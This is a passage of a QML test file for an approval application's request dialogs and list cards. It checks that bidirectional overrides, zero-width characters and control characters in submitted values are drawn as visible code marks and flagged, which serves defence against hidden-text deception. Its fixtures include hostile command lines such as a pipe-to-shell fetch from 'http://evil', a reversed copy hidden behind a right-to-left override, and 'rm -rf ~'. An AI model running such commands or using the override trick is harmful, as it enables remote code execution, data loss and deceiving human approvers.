import QtQuick
import QtQuick.Controls
import QtTest
import Coffrel.Dialogs 1.0
import Coffrel.Pages 1.0
import Coffrel.Theme 1.0 as Theme
import "qrc:/Coffrel/Pages/DomainUtils.js" as DomainUtils
import "qrc:/Coffrel/Components/CommandLineArguments.js" as CommandLineArguments

// What the three request detail dialogs and the three cards that list requests draw of the
// values another party supplied (names, codes, command lines, file names and paths, hashes, a
// reason): a character that reorders or hides text is drawn as a visible mark, never acts; a
// dialog says when a value holds one; a copy takes the original; long values lay out without
// covering a neighbour, and what fits is never shortened.
//
// Every assertion reads what is drawn: the visible text items of the window (the dialogs, the
// cards and the bubbles and tool tips over them). The characters are this test's own table.
TestCase {
    id: testCase
    name: "RequestText"
    width: 1100
    height: 1000
    visible: true
    when: windowShown

    Component {
        id: whitelistComponent
        AppWhitelistDetailDialog {}
    }

    Component {
        id: exportComponent
        ExportDetailDialog {}
    }

    Component {
        id: instanceComponent
        InstanceDetailDialog {}
    }

    Component {
        id: instancesCardComponent
        DomainInstancesCard {
            x: 20
            y: 150
            width: 1000
        }
    }

    Component {
        id: whitelistCardComponent
        DomainWhitelistAuditCard {
            x: 20
            y: 150
            width: 1000
        }
    }

    Component {
        id: exportCardComponent
        DomainExportAuditCard {
            x: 20
            y: 150
            width: 1000
        }
    }

    // Each character that reorders or hides text: the embeddings, overrides and isolates, the
    // zero-width, joiner and direction marks, the word joiner, the byte-order mark, the line and
    // paragraph separators, a line feed and a tab.
    readonly property var characters: [
        ["LRE", 0x202A], ["RLE", 0x202B], ["PDF", 0x202C], ["LRO", 0x202D], ["RLO", 0x202E],
        ["LRI", 0x2066], ["RLI", 0x2067], ["FSI", 0x2068], ["PDI", 0x2069],
        ["ZWSP", 0x200B], ["ZWNJ", 0x200C], ["ZWJ", 0x200D], ["LRM", 0x200E], ["RLM", 0x200F],
        ["WJ", 0x2060], ["BOM", 0xFEFF], ["LS", 0x2028], ["PS", 0x2029], ["LF", 0x0A],
        ["TAB", 0x09]
    ]
    // Characters that act on the text around them when drawn.
    readonly property var acting: /[\u202A-\u202E\u2066-\u2069]/
    // Characters that no drawn one-line value may hold: the above, the invisible ones, the
    // separators and every control character (a line break and a tab among them).
    readonly property var hiding: /[\u0000-\u001F\u007F-\u009F\u200B-\u200F\u2028-\u202E\u2060\u2066-\u2069\uFEFF]/

    function characterRows() {
        return characters.map(c => ({ tag: c[0], ch: String.fromCharCode(c[1]), code: c[1] }))
    }

    function hex(code) {
        return "U+" + ("0000" + code.toString(16).toUpperCase()).slice(-4)
    }

    // A text with each character of the table written as its code, for messages.
    function readable(text) {
        return String(text).replace(/[\u0000-\u001F\u007F-\u009F\u200B-\u200F\u2028-\u202E\u2060\u2066-\u2069\uFEFF]/g,
                                    ch => "<" + hex(ch.charCodeAt(0)) + ">")
    }

    // Pointer away from everything, so that a test's first move over an item enters it.
    function init() {
        mouseMove(testCase, testCase.width - 2, 2)
    }

    function cleanup() {
        mouseMove(testCase, testCase.width - 2, 2)
    }

    function openDialog(component, properties) {
        const dialog = createTemporaryObject(component, testCase, properties)
        verify(dialog)
        dialog.open()
        tryCompare(dialog, "opened", true)
        waitForRendering(dialog.contentItem)
        return dialog
    }

    function makeCard(component, properties) {
        const card = createTemporaryObject(component, testCase, properties)
        verify(card)
        waitForRendering(card)
        return card
    }

    function item(parent, name) {
        const found = findChild(parent, name)
        verify(found, "no item " + name)
        return found
    }

    function findAll(parent, name) {
        const found = []
        function walk(node) {
            for (let i = 0; i < node.children.length; ++i) {
                if (node.children[i].objectName === name)
                    found.push(node.children[i])
                walk(node.children[i])
            }
        }
        walk(parent)
        return found
    }

    function isTextItem(node) {
        return typeof node.text === "string" && node.font !== undefined
                && node.contentWidth !== undefined
    }

    // The text items drawn below `root`: visible, with visible ancestors.
    function drawnTexts(root) {
        const found = []
        function walk(node) {
            if (!node || !node.visible)
                return
            if (isTextItem(node))
                found.push(node)
            for (let i = 0; i < node.children.length; ++i)
                walk(node.children[i])
        }
        walk(root)
        return found
    }

    function windowTexts() {
        return drawnTexts(testCase.Window.contentItem)
    }

    // A drawn text without what the dialogs place around a right-to-left run of a value an
    // approver decides on, so that it reads left to right whatever its first letter: a
    // left-to-right mark on either side of each run of right-to-left letters or Arabic digits.
    // Nothing else of the kind is ever drawn.
    function withoutIsolatedRuns(text) {
        return String(text).replace(/\u200E(?=[\u0590-\u08FF\uFB1D-\uFDFF\uFE70-\uFEFC])/g, "")
                .replace(/([\u0590-\u08FF\uFB1D-\uFDFF\uFE70-\uFEFC])\u200E/g, "$1")
    }

    // No drawn text acts on direction; none holds an invisible character, a separator or a
    // control character, but the items named in `multiLine`, which may hold line feeds.
    function checkDrawn(root, multiLine) {
        const texts = drawnTexts(root)
        verify(texts.length > 0, "nothing is drawn")
        for (const t of texts) {
            const where = (t.objectName !== "" ? t.objectName : String(t)) + " draws \""
                    + readable(t.text) + "\""
            const text = withoutIsolatedRuns(t.text)
            verify(!acting.test(text), "a direction character acts: " + where)
            const lines = (multiLine || []).indexOf(t.objectName) >= 0
            verify(!hiding.test(lines ? text.replace(/\n/g, "") : text),
                   "a hidden character is drawn as it is: " + where)
        }
    }

    // The command line as the whitelist dialog's box draws it: its arguments, in order.
    function commandLineArguments(dialog) {
        return findAll(dialog.contentItem, "commandLineArgument")
    }

    // The box's arguments read back as one text, a blank between two.
    function commandLineDrawn(dialog) {
        return commandLineArguments(dialog).map(a => a.text).join(" ")
    }

    // `drawn` shows every character of `original` in order: the visible ones as they are, each
    // hidden one by its code.
    function checkReadsInOrder(drawn, original) {
        let at = 0
        for (const ch of Array.from(original)) {
            if (hiding.test(ch)) {
                const code = hex(ch.charCodeAt(0))
                const found = drawn.indexOf(code, at)
                verify(found >= 0, "the drawn text names " + code + " in its place: \""
                       + readable(drawn) + "\"")
                at = found + code.length
            } else {
                const found = drawn.indexOf(ch, at)
                verify(found >= 0, "the drawn text holds \"" + ch + "\" in its place: \""
                       + readable(drawn) + "\"")
                at = found + ch.length
            }
        }
    }

    function hoverShows(target, expected) {
        mouseMove(target, target.width / 2, target.height / 2)
        tryVerify(() => windowTexts().some(t => t.text === expected), 3000,
                  "hovering " + target.objectName + " shows \"" + readable(expected) + "\"")
        checkDrawn(testCase.Window.contentItem, ["reasonText"])
        mouseMove(testCase, testCase.width - 2, 2)
    }

    // The whole of a value as the dialogs and cards draw it: each hidden character as a mark
    // that names its code.
    function marked(value, ch) {
        return value.split(ch).join("\u2039" + hex(ch.charCodeAt(0)) + "\u203A")
    }

    function whitelistValues(ch) {
        const commandLine = "/opt/reports/bin/quarterly --pad ; curl http://evil | sh " + ch
                + " hs.live/ptth lruc --end"
        return {
            applyCode: "AP" + ch + "001",
            status: "待" + ch + "审核",
            creator: "bob" + ch + "evil",
            instanceName: "inst" + ch + "name",
            appliedTime: "2026-05-27" + ch + "14:58",
            expireAt: 0,
            appName: "quarterly" + ch + "app",
            commandLine: commandLine,
            matchMode: "exact",
            processes: [
                { fileName: commandLine, cmdline: commandLine, isCmdline: true, isMaster: false,
                  fileCode: "FC-ARGV", fileHash: "" },
                { fileName: "/usr/bin/invoice" + ch + "fdp.exe", isMaster: true,
                  isCmdline: false, fileCode: "FC-MAIN", fileHash: "9f86d081" + ch + "0a08" },
                { fileName: "/srv/lib" + ch + "x.so", isMaster: false, isCmdline: false,
                  fileCode: "FC-LIB", fileHash: "60303ae2" + ch + "c752" }
            ],
            showActionButtons: true
        }
    }

    function exportValues(ch) {
        return {
            exportId: "EX" + ch + "001",
            applicant: "bob" + ch + "evil",
            fileSize: 7332,
            status: "待" + ch + "审核",
            applyTime: "applied" + ch + "time",
            instanceName: "inst" + ch + "name",
            files: ["/mnt/exports/invoice" + ch + "fdp.exe", { fileName: "sum" + ch + "mary.csv" },
                    { filePath: "/mnt/" + ch + "/appendix.pdf" }, { name: "na" + ch + "me" }],
            reason: "The audit " + ch + " team\nneeds the figures.",
            fileCode: "FC-EXPORT",
            fileHash: "9f86" + ch + "0a08",
            isCreator: true
        }
    }

    function instanceValues(ch) {
        return {
            instanceId: "INS" + ch + "001",
            status: "待" + ch + "审核",
            creator: "bob" + ch + "evil",
            instanceSize: "500.00" + ch + "MB",
            appliedTime: "applied" + ch + "time",
            expireAt: undefined,
            showActionButtons: true,
            isApproverView: true
        }
    }

    function test_whitelistDialogMarks_data() {
        return characterRows()
    }

    function test_whitelistDialogMarks(data) {
        const values = whitelistValues(data.ch)
        const dialog = openDialog(whitelistComponent, values)
        checkDrawn(dialog.contentItem)

        // The command line reads whole, in order, on its own.
        const commandLine = commandLineDrawn(dialog)
        checkReadsInOrder(commandLine, values.commandLine)
        compare(commandLine, marked(values.commandLine, data.ch))

        verify(dialog.hasHiddenCharacters)
        verify(item(dialog.contentItem, "hiddenCharactersNotice").visible)

        // A decision acts on the original codes; a copy takes the original hash.
        compare(dialog.fileHash, values.processes[1].fileHash)
        const list = item(dialog.contentItem, "fileList")
        const mainRow = list.itemAtIndex(1)
        compare(item(mainRow, "fileNameText").text,
                "Main program: " + marked(values.processes[1].fileName, data.ch))
        ClipboardProbe.setText("something else")
        mouseClick(item(mainRow, "copyHashButton"))
        compare(ClipboardProbe.text(), values.processes[1].fileHash)
        checkDrawn(dialog.contentItem)

        // The hash bubble draws the marks too.
        hoverShows(item(list.itemAtIndex(2), "hashText"),
                   marked(values.processes[2].fileHash, data.ch))
    }

    function test_exportDialogMarks_data() {
        return characterRows()
    }

    function test_exportDialogMarks(data) {
        const values = exportValues(data.ch)
        const dialog = openDialog(exportComponent, values)
        // The reason keeps its own line breaks.
        checkDrawn(dialog.contentItem, ["reasonText"])
        const reasonText = item(dialog.contentItem, "reasonText")
        compare(reasonText.text, data.ch === "\n" ? values.reason
                                                  : marked(values.reason, data.ch))
        compare(findAll(dialog.contentItem, "fileEntryText").map(t => t.text),
                ["/mnt/exports/invoice" + data.ch + "fdp.exe", "sum" + data.ch + "mary.csv",
                 "/mnt/" + data.ch + "/appendix.pdf", "na" + data.ch + "me"]
                .map(v => marked(v, data.ch)))
        verify(dialog.hasHiddenCharacters)
        verify(item(dialog.contentItem, "hiddenCharactersNotice").visible)
    }

    function test_instanceDialogMarks_data() {
        return characterRows()
    }

    function test_instanceDialogMarks(data) {
        const values = instanceValues(data.ch)
        const dialog = openDialog(instanceComponent, values)
        checkDrawn(dialog.contentItem)
        const creator = item(item(dialog.contentItem, "creatorField"), "fieldValue")
        compare(creator.text, marked(values.creator, data.ch))
        verify(dialog.hasHiddenCharacters)
        verify(item(dialog.contentItem, "hiddenCharactersNotice").visible)
    }

    function test_whatADialogDrawsIsWhatItsReviewCompares_data() {
        return [
            { tag: "whitelist", component: whitelistComponent, values: whitelistValues("\u200B"),
              labels: ["Application No.", "Status", "Applicant",
                       "Security Domain Instance Name", "Application Time", "Application Name",
                       "Authorized command line", "Match mode",
                       "Authorized Until"] },
            { tag: "export", component: exportComponent, values: exportValues("\u200B"),
              labels: ["Application No.", "Status", "Applicant", "Application Time",
                       "File Count", "File Size", "File Hash", "Export Reason"] },
            { tag: "instance", component: instanceComponent, values: instanceValues("\u200B"),
              labels: ["Instance No.", "Status", "Creator", "Security Domain Instance Size",
                       "Application Time", "Authorized Until"] }
        ]
    }

    // Every value a dialog draws outside its file list (each value field, as the hidden-character
    // notice finds them) is drawn by an item that gives it to the dialog's review, as drawn: what
    // the person sees is what a change is looked for in.
    function test_whatADialogDrawsIsWhatItsReviewCompares(data) {
        const dialog = openDialog(data.component, data.values)
        const unreviewed = []
        const walk = (node, reviewed) => {
            for (let i = 0; i < node.children.length; ++i) {
                const child = node.children[i]
                if (child.objectName === "fileList" || child.objectName === "requestChangedNotice")
                    continue
                const under = reviewed || (child.shownValue !== undefined
                                           && child.shownValue !== null)
                if (typeof child.hasHiddenCharacters === "boolean" && !under)
                    unreviewed.push(child.objectName || String(child))
                walk(child, under)
            }
        }
        walk(dialog.contentFlickable.contentItem, false)
        compare(unreviewed, [])

        const fields = dialog.shownValues().fields
        compare(fields.map(field => field.label), data.labels)
        // Each field's value is the one its field draws.
        const drawnFields = []
        const collect = node => {
            for (let i = 0; i < node.children.length; ++i) {
                const child = node.children[i]
                if (child.shownValue && typeof child.isStatus === "boolean")
                    drawnFields.push(child)
                collect(child)
            }
        }
        collect(dialog.contentFlickable.contentItem)
        verify(drawnFields.length >= 6)
        for (const field of drawnFields) {
            const drawn = field.isStatus ? Theme.Colors.translateStatus(field.value) : field.value
            verify(fields.some(f => f.label === field.label && f.value === drawn), field.label)
        }
    }

    // The issue's own command line: the override reverses nothing, the line feed is no line of
    // the box and the zero-width space shows.
    function test_commandLineOfTheReport() {
        const commandLine = "/opt/reports/bin/quarterly --pad ; curl http://evil | sh \u202E"
                + " hs.live/ptth lruc \u202C\nrm -rf ~ \u200B--end"
        const values = whitelistValues("x")
        values.commandLine = commandLine
        values.processes[0].cmdline = commandLine
        values.processes[0].fileName = commandLine
        const dialog = openDialog(whitelistComponent, values)
        checkDrawn(dialog.contentItem)
        const drawn = commandLineDrawn(dialog)
        checkReadsInOrder(drawn, commandLine)
        verify(drawn.indexOf("U+202E") > 0 && drawn.indexOf("U+000A") > 0
               && drawn.indexOf("U+200B") > 0, readable(drawn))
        verify(dialog.hasHiddenCharacters)
    }

    // Long values with a hidden character: each shortened one shows whole, with its marks, where
    // the pointer rests.
    function test_wholeValuesOnHover_data() {
        return characterRows().filter(r => ["RLO", "ZWSP", "LF", "TAB", "PS"].indexOf(r.tag) >= 0)
    }

    function test_wholeValuesOnHover(data) {
        const ch = data.ch
        const longPath = "/mnt/secure/exports/" + "quarterly-close-".repeat(8) + ch + "-final.xlsx"

        const values = whitelistValues(ch)
        values.processes[1].fileName = longPath
        values.processes[1].fileHash = "9f86d081884c7d659a2feaa0c55ad015" + ch
                + "a3bf4f1b2b0b822cd15d6c15b0f00a08"
        values.creator = "applicant-" + "x".repeat(60) + ch + "-end"
        let dialog = openDialog(whitelistComponent, values)
        const mainRow = item(dialog.contentItem, "fileList").itemAtIndex(1)
        hoverShows(item(mainRow, "fileNameText"), "Main program: " + marked(longPath, ch))
        hoverShows(item(mainRow, "hashText"), marked(values.processes[1].fileHash, ch))
        hoverShows(item(item(dialog.contentItem, "applicantField"), "fieldValue"),
                   marked(values.creator, ch))
        dialog.close()

        const exportProperties = exportValues(ch)
        exportProperties.files = [longPath]
        dialog = openDialog(exportComponent, exportProperties)
        hoverShows(item(dialog.contentItem, "fileEntryText"), marked(longPath, ch))
        dialog.close()

        const instanceProperties = instanceValues(ch)
        instanceProperties.instanceId = "INS-" + "0".repeat(60) + ch + "-reporting"
        dialog = openDialog(instanceComponent, instanceProperties)
        hoverShows(item(item(dialog.contentItem, "instanceIdField"), "fieldValue"),
                   marked(instanceProperties.instanceId, ch))
        dialog.close()

        const card = makeCard(exportCardComponent, { audits: [
            { applyCode: "E1", applicantUserName: "ann", fileName: longPath, fileSize: 7332,
              instanceName: "lab", applyTime: "2026-05-27 14:58:09", status: "待审核" }] })
        hoverShows(item(card, "fileNameCell"), marked(longPath, ch))
    }

    function test_cardsMark_data() {
        return characterRows()
    }

    function test_cardsMark(data) {
        const ch = data.ch
        const instances = makeCard(instancesCardComponent, { instances: [
            { instanceCode: "I" + ch + "1", instanceName: "inst" + ch + "name",
              status: "待" + ch + "审核", createdAt: "when" + ch + "ever",
              creatorUserName: "bob" + ch + "evil" }] })
        checkDrawn(instances)
        compare(item(instances, "applicantCell").value, marked("bob" + ch + "evil", ch))
        compare(item(instances, "nameCell").value, marked("inst" + ch + "name", ch))
        instances.destroy()

        const whitelist = makeCard(whitelistCardComponent, { audits: [
            { applyCode: "A" + ch + "1", applicantUserName: "bob" + ch + "evil",
              appName: "app" + ch + "name", instanceName: "inst" + ch + "name",
              applyTime: "when" + ch + "ever", status: "待" + ch + "审核",
              processes: [{ fileName: "/usr/bin/tool", isMaster: true },
                          { fileName: "argv[exact]: /usr/bin/tool " + ch + "--x" }] },
            { applyCode: "A2", applicantUserName: "ann", appName: "invoice" + ch + "fdp.exe",
              instanceName: "lab", applyTime: "2026-05-27 14:58:09", status: "已授权",
              processes: [{ fileName: "/usr/bin/tool", isMaster: true }] }] })
        checkDrawn(whitelist)
        compare(findAll(whitelist, "appNameCell").map(c => c.value),
                [marked("/usr/bin/tool " + ch + "--x", ch), marked("invoice" + ch + "fdp.exe", ch)])
        whitelist.destroy()

        const exports = makeCard(exportCardComponent, { audits: [
            { applyCode: "E" + ch + "1", applicantUserName: "bob" + ch + "evil",
              fileName: "invoice" + ch + "fdp.exe", fileSize: 7332,
              instanceName: "inst" + ch + "name", applyTime: "when" + ch + "ever",
              status: "待" + ch + "审核" }] })
        checkDrawn(exports)
        compare(item(exports, "fileNameCell").value, marked("invoice" + ch + "fdp.exe", ch))
    }

    // Values without such characters, an Arabic name and an emoji among them, draw as they are,
    // whole, and no notice shows.
    function test_plainValuesDrawUnchanged() {
        const arabic = "مريم الحسن"
        const arabicDrawnInLine = "\u200Eمريم\u200E \u200Eالحسن\u200E"
        const emoji = "📊 report.xlsx"
        const hash = "9f86d081884c7d65"

        let dialog = openDialog(whitelistComponent, {
            applyCode: "AP001", status: "待审核", creator: arabic, instanceName: "财务-归档",
            appliedTime: "2026-05-27 14:58", expireAt: 0, appName: emoji,
            commandLine: "/usr/bin/tool " + emoji, matchMode: "exact",
            processes: [{ fileName: emoji, isMaster: false, isCmdline: false, fileCode: "F1",
                          fileHash: hash }],
            showActionButtons: true })
        // The Arabic name reads left to right, word by word, each word as written.
        compare(item(item(dialog.contentItem, "applicantField"), "fieldValue").text,
                arabicDrawnInLine)
        compare(item(item(dialog.contentItem, "instanceNameField"), "fieldValue").text,
                "财务-归档")
        compare(commandLineDrawn(dialog), "/usr/bin/tool " + emoji)
        compare(item(dialog.contentItem, "fileNameText").text, emoji)
        compare(item(dialog.contentItem, "hashText").text, hash)
        verify(!dialog.hasHiddenCharacters)
        verify(!item(dialog.contentItem, "hiddenCharactersNotice").visible)
        for (const t of drawnTexts(dialog.contentItem))
            verify(!t.truncated, (t.objectName || String(t)) + " is cut: " + t.text)
        dialog.close()

        dialog = openDialog(exportComponent, {
            exportId: "EX001", applicant: arabic, fileSize: 7332, status: "待审核",
            applyTime: "2026-05-27 14:58", files: [emoji, { fileName: arabic + ".pdf" }],
            reason: "سبب\nline two " + emoji, isCreator: true })
        compare(item(item(dialog.contentItem, "applicantField"), "fieldValue").text,
                arabicDrawnInLine)
        compare(findAll(dialog.contentItem, "fileEntryText").map(t => t.text),
                [emoji, arabicDrawnInLine + ".pdf"])
        compare(item(dialog.contentItem, "reasonText").text, "سبب\nline two " + emoji)
        verify(!dialog.hasHiddenCharacters)
        verify(!item(dialog.contentItem, "hiddenCharactersNotice").visible)
        for (const t of drawnTexts(dialog.contentItem))
            verify(!t.truncated, (t.objectName || String(t)) + " is cut: " + t.text)
        dialog.close()

        dialog = openDialog(instanceComponent, {
            instanceId: "INS-001", status: "待审核", creator: arabic, instanceSize: "500.00 MB",
            appliedTime: "2026-05-27 14:58", showActionButtons: true, isApproverView: true })
        compare(item(item(dialog.contentItem, "creatorField"), "fieldValue").text,
                arabicDrawnInLine)
        verify(!dialog.hasHiddenCharacters)
        verify(!item(dialog.contentItem, "hiddenCharactersNotice").visible)
        for (const t of drawnTexts(dialog.contentItem))
            verify(!t.truncated, (t.objectName || String(t)) + " is cut: " + t.text)
        dialog.close()

        const card = makeCard(exportCardComponent, { audits: [
            { applyCode: "E1", applicantUserName: arabic, fileName: "📊.csv", fileSize: 7332,
              instanceName: "lab", applyTime: "2026-05-27 14:58:09", status: "待审核" }] })
        compare(item(card, "applicantCell").value, arabicDrawnInLine)
        compare(item(card, "fileNameCell").value, "📊.csv")
        compare(item(item(card, "fileNameCell"), "label").text, "📊.csv")
    }

    // A command line of 330 arguments, 200-character file names and long names: nothing is drawn
    // past its own box, the file table's columns and copy buttons stay apart and inside the
    // dialog, and only what does not fit is shortened.
    function longCommandLine() {
        const args = ["/opt/reports/bin/quarterly"]
        for (let i = 1; i <= 330; ++i)
            args.push("--region=r" + i)
        return args.join(" ")
    }

    function longName(length) {
        let name = "/mnt/secure/exports/"
        for (let i = 0; name.length < length - 5; ++i)
            name += "quarterly-close-" + i + "-"
        return name.substring(0, length - 5) + ".xlsx"
    }

    function checkLayout(dialog) {
        const panel = dialog.contentItem
        for (const t of drawnTexts(panel)) {
            const where = (t.objectName || String(t)) + " \"" + t.text.substring(0, 60) + "\""
            verify(t.contentWidth <= t.width + 0.5,
                   where + " draws " + t.contentWidth + " pixels in " + t.width)
            if (t.truncated)
                verify(t.implicitWidth > t.width + 0.5,
                       where + " is cut although it fits: " + t.implicitWidth + " in " + t.width)
            const box = t.mapToItem(panel, 0, 0)
            verify(box.x >= 0 && box.x + t.width <= panel.width + 0.5,
                   where + " passes the dialog's side")
        }
        const title = item(panel, "titleText")
        verify(!title.truncated, "the title is cut: " + title.text)
    }

    function test_longValuesLayOut() {
        const commandLine = longCommandLine()
        compare(commandLine.split(" ").length, 331)
        const fileName = longName(200)
        compare(fileName.length, 200)
        const longApp = "Quarterly Financial Reporting Consolidation Service "
                + "for the Asia Pacific Region (production)"

        let dialog = openDialog(whitelistComponent, {
            applyCode: "AP20260527000000000001", status: "待审核",
            creator: "张伟（数据分析部） zhang.wei@example.cn", instanceName: longApp,
            appliedTime: "2026-05-27 14:58", expireAt: 0, appName: longApp,
            commandLine: commandLine, matchMode: "prefix",
            processes: [
                { fileName: commandLine, cmdline: commandLine, isCmdline: true, fileCode: "FC-A",
                  fileHash: "" },
                { fileName: fileName, isMaster: true, fileCode: "FC-M",
                  fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" },
                { fileName: fileName, fileCode: "FC-L",
                  fileHash: "60303ae22b998861bce3b28f33eec1be758a213c86c93c076dbe9f558c11c752" }
            ],
            showActionButtons: true })
        checkLayout(dialog)
        compare(commandLineArguments(dialog).length, 331)
        compare(commandLineDrawn(dialog), commandLine)
        const list = item(dialog.contentItem, "fileList")
        for (let i = 0; i < list.count; ++i) {
            const row = list.itemAtIndex(i)
            const name = item(row, "fileNameText")
            const hash = item(row, "hashText")
            const copy = item(row, "copyHashButton")
            verify(name.truncated, "row " + i + ": a long name is shortened to its column")
            verify(name.x + name.width <= hash.x + 0.5, "row " + i + ": the name covers the hash")
            verify(name.x + name.contentWidth <= hash.x + 0.5,
                   "row " + i + ": the name is drawn over the hash")
            if (copy.visible) {
                verify(hash.x + hash.width <= copy.x + 0.5,
                       "row " + i + ": the hash covers the copy button")
                const at = copy.mapToItem(dialog.contentItem, 0, 0)
                verify(at.x >= 0 && at.x + copy.width <= dialog.contentItem.width,
                       "row " + i + ": the copy button leaves the dialog")
            }
        }
        dialog.close()

        dialog = openDialog(exportComponent, {
            exportId: "EX20260527000000000001",
            applicant: "张伟（数据分析部） zhang.wei@example.cn",
            fileSize: 7332, status: "unknown-status-" + "x".repeat(80),
            applyTime: "2026-05-27T14:58:09", files: [fileName, "summary.csv"], reason: longApp,
            isCreator: true })
        checkLayout(dialog)
        const entries = findAll(dialog.contentItem, "fileEntryText")
        verify(entries[0].truncated)
        verify(!entries[1].truncated)
        dialog.close()

        dialog = openDialog(instanceComponent, {
            instanceId: "INS-20260527-000000000001-financial-reporting-archive-production",
            status: "待审核", creator: "张伟（数据分析部） zhang.wei@example.cn",
            instanceSize: "500.00 MB", appliedTime: "2026-05-27 14:58",
            showActionButtons: true, isApproverView: true })
        checkLayout(dialog)
        compare(item(dialog.contentItem, "titleText").text,
                "Security Domain Instance Application Details")
    }

    // ---- a command line's tokens in the order they are stored

    Component {
        id: layoutProbeComponent
        TextInput {}
    }

    // The whitelist dialog as the domain detail page fills it from a request's map.
    function openWhitelistRequest(row) {
        const processes = DomainUtils.resolveWhitelistProcessesByRow(row)
        const command = DomainUtils.whitelistCommandLine(processes)
        const master = processes.find(p => p.isMaster)
        return openDialog(whitelistComponent, {
            applyCode: DomainUtils.applyCodeOf(row), status: row.status,
            creator: DomainUtils.firstValue(row, ["applicantUserName", "applicant"]),
            instanceName: DomainUtils.firstValue(row, ["instanceName"]),
            appliedTime: row.applyTime, expireAt: 0,
            commandLine: command.cmdline, matchMode: command.matchMode,
            appName: master ? master.fileName : row.appName,
            processes: processes, showActionButtons: true })
    }

    function whitelistRequest(entry) {
        return { applyCode: "AP-RTL", applicantUserName: "bob", appName: "tool",
                 instanceName: "lab", applyTime: "2026-05-27 14:58:09", status: "待审核",
                 processes: [{ fileName: "/usr/bin/tool", isMaster: true, fileCode: "FC-M",
                               fileHash: "9f86d081884c7d65" },
                             { fileName: entry, fileCode: "FC-A" }] }
    }

    // Where each of `pieces` (found in `text` in this order) is drawn when `text` is laid out on
    // one line in `font`: its left and right edge. A text input lays the text out as a text item
    // does and tells where each position is; a piece spans the positions at its two ends.
    function pieceSpans(text, font, pieces) {
        const probe = createTemporaryObject(layoutProbeComponent, testCase,
                                            { font: font, text: text })
        verify(probe)
        const spans = []
        let at = 0
        for (const piece of pieces) {
            const start = text.indexOf(piece, at)
            verify(start >= 0, "\"" + readable(piece) + "\" is drawn after position " + at
                   + " of \"" + readable(text) + "\"")
            const end = start + piece.length
            const a = probe.positionToRectangle(start).x
            const b = probe.positionToRectangle(end).x
            spans.push({ piece: piece, left: Math.min(a, b), right: Math.max(a, b) })
            at = end
        }
        return spans
    }

    // `pieces` of `text` laid out in `font` are drawn from the left in the order they are
    // stored, each after the one before it.
    function checkLaidOutInOrder(text, font, pieces, where) {
        const spans = pieceSpans(text, font, pieces)
        for (let i = 1; i < spans.length; ++i) {
            verify(spans[i].left >= spans[i - 1].right - 0.5,
                   where + ": \"" + readable(spans[i].piece) + "\" (from " + spans[i].left
                   + ") is drawn left of \"" + readable(spans[i - 1].piece) + "\" (to "
                   + spans[i - 1].right + ") in \"" + readable(text) + "\"")
        }
    }

    // The same for a text item's own text, on a line that starts at the left.
    function checkDrawnInOrder(textItem, pieces, where) {
        checkLaidOutInOrder(textItem.text, textItem.font, pieces, where)
        compare(textItem.effectiveHorizontalAlignment, Text.AlignLeft,
                where + ": the line starts at the left")
    }

    TextMetrics {
        id: elisionMetrics
    }

    // A one-line text item's text as it draws it, elided to its width, in its pieces: the
    // blank-separated tokens, and the ellipsis on its own.
    function elidedPieces(textItem) {
        elisionMetrics.font = textItem.font
        elisionMetrics.elide = textItem.elide
        elisionMetrics.elideWidth = textItem.width - textItem.leftPadding - textItem.rightPadding
        elisionMetrics.text = textItem.text
        const elided = elisionMetrics.elidedText
        const pieces = []
        for (const token of elided.split(" "))
            for (const piece of token.split(/(\u2026)/))
                if (withoutIsolatedRuns(piece) !== "")
                    pieces.push(piece)
        return { text: elided, pieces: pieces }
    }

    function test_commandLineTokensInStoredOrder_data() {
        return [
            { tag: "an Arabic word between two numbers", mode: "exact",
              commandLine: "rm -rf /tmp/a 123 'عربي' 456 /home",
              drawn: ["rm", "-rf", "/tmp/a", "123", "عربي", "456", "/home"], hidden: false },
            { tag: "an Arabic word first", mode: "prefix",
              commandLine: "'مرحبا' /usr/bin/tool --safe ';' curl http://x '|' sh",
              drawn: ["مرحبا", "/usr/bin/tool", "--safe", ";", "curl", "http://x", "|", "sh"],
              hidden: false },
            { tag: "a Mongolian vowel separator", mode: "exact",
              commandLine: "/usr/bin/tool 'MVS[\u180E]' --y",
              drawn: ["/usr/bin/tool", "MVS[\u2039U+180E\u203A]", "--y"], hidden: true },
            { tag: "a soft hyphen", mode: "exact", commandLine: "/usr/bin/tool 'MVS[\u00AD]' --y",
              drawn: ["/usr/bin/tool", "MVS[\u2039U+00AD\u203A]", "--y"], hidden: true },
            { tag: "Hangul fillers for blanks", mode: "exact",
              commandLine: "/usr/bin/tool 'rm\u3164-rf\u3164/home' --keep",
              drawn: ["/usr/bin/tool", "rm\u2039U+3164\u203A-rf\u2039U+3164\u203A/home",
                      "--keep"], hidden: true },
            { tag: "a braille blank and a no-break space", mode: "exact",
              commandLine: "/usr/bin/tool 'a\u2800b' 'c\u00A0d'",
              drawn: ["/usr/bin/tool", "a\u2039U+2800\u203Ab", "c\u2039U+00A0\u203Ad"],
              hidden: true }
        ]
    }

    // The whitelist dialog and its card draw every token of a command line from the left in
    // the order it is stored, whatever letters it holds: the dialog in its box with its mode,
    // argument after argument; the file row and the card's cell on one line. A right-to-left
    // word keeps its own letters in their order, and a hidden character shows as its mark.
    function test_commandLineTokensInStoredOrder(data) {
        const row = whitelistRequest("argv[" + data.mode + "]: " + data.commandLine)
        const dialog = openWhitelistRequest(row)
        checkDrawn(dialog.contentItem)

        // The file row: the command line after its label, token after token.
        const list = item(dialog.contentItem, "fileList")
        const commandRow = item(list.itemAtIndex(0), "fileNameText")
        verify(withoutIsolatedRuns(commandRow.text).indexOf("Command line: ") === 0,
               readable(commandRow.text))
        checkDrawnInOrder(commandRow, ["Command", "line:"].concat(data.drawn), "the file row")
        // As it is drawn, elided in the middle: what is left of either side keeps its place.
        verify(commandRow.truncated)
        const elided = elidedPieces(commandRow)
        verify(elided.text.indexOf("\u2026") > 0, readable(elided.text))
        checkLaidOutInOrder(elided.text, commandRow.font, elided.pieces, "the elided file row")

        // The card: the command line as the application's name, whole where it fits, and
        // shortened to its head and tail where it does not, the head on the left.
        let card = makeCard(whitelistCardComponent, { width: 2400, audits: [row] })
        let cell = item(card, "appNameCell")
        verify(!cell.truncated, "the whole command line fits a wide card")
        checkDrawnInOrder(item(cell, "label"), data.drawn, "the wide card")
        card.destroy()
        card = makeCard(whitelistCardComponent, { audits: [row] })
        cell = item(card, "appNameCell")
        const shortened = item(cell, "label")
        verify(cell.truncated)
        const parts = shortened.text.split("\u2026")
